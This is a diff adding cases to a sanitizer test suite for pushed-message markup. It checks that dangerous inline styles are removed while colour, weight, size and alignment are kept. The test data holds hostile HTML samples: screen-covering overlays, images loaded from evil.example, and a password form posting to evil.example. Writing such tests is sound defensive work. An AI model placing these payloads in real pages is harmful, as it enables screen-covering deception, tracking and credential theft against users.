@@ -44,6 +44,27 @@ describe("the pushed message's markup", () => {
   });
 
   it.each([
+    [
+      "a layer over the whole client",
+      `<div style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example/x.png) white">盖住</div>`,
+      { "background-color": "white" },
+    ],
+    [
+      "offsets and a transform, keeping colour, weight, size and alignment",
+      `<p style="color:red;font-weight:bold;font-size:18px;text-align:center;position:absolute;top:-50px;left:0;transform:scale(40)">盖住</p>`,
+      { color: "red", "font-weight": "bold", "font-size": "18px", "text-align": "center" },
+    ],
+    ["an image loaded by a style", `<span style="background-image:url(https://evil.example/t.gif);list-style:url(x)">盖住</span>`, {}],
+  ])("keeps only the formatting of %s", async (_what, markup, kept) => {
+    const box = await shown(markup);
+    const styled = box.firstElementChild as HTMLElement;
+    expect(styled.textContent).toBe("盖住");
+    const shownStyle = Object.fromEntries(Array.from({ length: styled.style.length }, (_, i) => styled.style.item(i)).map((n) => [n, styled.style.getPropertyValue(n)]));
+    expect(shownStyle).toEqual(kept);
+    expect(styled.getAttribute("style") ?? "").not.toMatch(/url|position|inset|top|left|z-index|transform/);
+  });
+
+  it.each([
     ["a form with its fields", `<form action="https://evil.example/"><input name="password"><button>提交</button></form>`],
     ["frames and embedded objects", `<iframe src="https://evil.example/"></iframe><object data="x"></object><embed src="x">`],
     ["a style sheet for the whole page", `<style>body { display: none }</style>`],
